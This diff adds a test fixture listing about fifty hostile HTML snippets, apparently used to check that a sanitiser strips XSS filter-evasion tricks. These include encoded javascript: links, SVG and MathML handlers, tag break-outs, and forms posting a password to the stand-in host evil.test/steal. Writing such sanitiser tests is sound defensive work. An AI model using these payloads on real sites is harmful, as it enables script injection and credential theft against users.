@@ -1,0 +1,77 @@
+/**
+ * Markup that tries to run script, post a form or move the web view, after the well-known
+ * filter-evasion families. Each sets `window.ran`, posts or navigates to evil.test if it works.
+ */
+export const hostileHtml: readonly [string, string][] = [
+  ['a script element', '<script>window.ran = 1</script>'],
+  ['a script with a source', '<script src="https://evil.test/x.js"></script>'],
+  ['a split script tag', '<scr<script>ipt>window.ran = 1</scr</script>ipt>'],
+  ['an image error handler', '<img src="x" onerror="window.ran = 1">'],
+  ['an unquoted handler', '<img src=x onerror=window.ran=1>'],
+  ['a handler after a slash', '<img/src="x"/onerror="window.ran=1">'],
+  ['a body load handler', '<body onload="window.ran = 1">'],
+  ['a mouse handler on text', '<p onmouseover="window.ran = 1" onclick="window.ran = 1">متن</p>'],
+  ['a javascript link', '<a href="javascript:window.ran = 1">پیوند</a>'],
+  ['a capitalised javascript link', '<a href="JaVaScRiPt:window.ran = 1">پیوند</a>'],
+  ['a javascript link with a tab', '<a href="jav\tascript:window.ran = 1">پیوند</a>'],
+  ['a javascript link with a newline', '<a href="jav&#x0A;ascript:window.ran = 1">پیوند</a>'],
+  [
+    'an entity-encoded javascript link',
+    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.ran=1">پیوند</a>',
+  ],
+  [
+    'a hex-entity javascript link',
+    '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;window.ran=1">پیوند</a>',
+  ],
+  ['a javascript link behind spaces', '<a href=" &#14;  javascript:window.ran = 1">پیوند</a>'],
+  ['a vbscript link', '<a href="vbscript:msgbox(1)">پیوند</a>'],
+  ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cucmFuPTE8L3NjcmlwdD4=">پیوند</a>'],
+  ['a data image holding SVG', '<img src="data:image/svg+xml,<svg onload=window.ran=1>">'],
+  ['a javascript image source', '<img src="javascript:window.ran = 1">'],
+  ['an inline SVG with a load handler', '<svg onload="window.ran = 1"><circle r="5"/></svg>'],
+  ['an SVG script', '<svg><script>window.ran = 1</script></svg>'],
+  ['an SVG link', '<svg><a xlink:href="javascript:window.ran=1"><text y="20">پیوند</text></a></svg>'],
+  [
+    'an SVG animation setting a link',
+    '<svg><a><animate attributeName="href" to="javascript:window.ran=1"/><text y="20">پیوند</text></a></svg>',
+  ],
+  [
+    'a math link',
+    '<math><maction actiontype="statusline" xlink:href="javascript:window.ran=1">پیوند</maction></math>',
+  ],
+  ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.ran = 1</script>"></iframe>'],
+  ['an iframe to another host', '<iframe src="https://evil.test/"></iframe>'],
+  ['an object', '<object data="https://evil.test/x.swf"></object>'],
+  ['an embed', '<embed src="https://evil.test/x.swf">'],
+  [
+    'a form posting a password',
+    '<form action="https://evil.test/steal" method="post"><input type="password" name="p" value="رمز"><button>ارسال</button></form>',
+  ],
+  ['a button borrowing a form action', '<button formaction="https://evil.test/steal">ارسال</button>'],
+  ['an input image submit', '<form action="https://evil.test/steal"><input type="image" src="x"></form>'],
+  [
+    'an image map',
+    '<img src="https://example.com/m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,500,500" href="https://evil.test/area"></map>',
+  ],
+  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
+  ['a base href', '<base href="https://evil.test/"><a href="/page">پیوند نسبی</a>'],
+  ['a style element', '<style>body{background:url("https://evil.test/bg")}</style>'],
+  ['a style attribute', '<p style="position:fixed;inset:0;background:url(https://evil.test/bg)">پوشش</p>'],
+  ['a link element', '<link rel="stylesheet" href="https://evil.test/x.css">'],
+  [
+    'an id and a name clobbering globals',
+    '<img id="LaunchUrlWidget" name="cookie" src="https://example.com/a.png">',
+  ],
+  ['a target blank link', '<a href="https://evil.test/popup" target="_blank">پیوند</a>'],
+  ['a video with an error handler', '<video><source onerror="window.ran = 1"></video>'],
+  ['a details toggle handler', '<details open ontoggle="window.ran = 1"><summary>باز</summary></details>'],
+  ['an autofocus handler', '<input autofocus onfocus="window.ran = 1">'],
+  ['a template holding script', '<template><script>window.ran = 1</script></template>'],
+  ['a noscript break-out', '<noscript><p title="</noscript><img src=x onerror=window.ran=1>">'],
+  ['a comment break-out', '<!--<img src="--><img src=x onerror=window.ran=1//">'],
+  ['a textarea break-out', '<textarea></textarea><img src=x onerror=window.ran=1></textarea>'],
+  [
+    'an xml namespace script',
+    '<xss:script xmlns:xss="http://www.w3.org/1999/xhtml">window.ran=1</xss:script>',
+  ],
+];
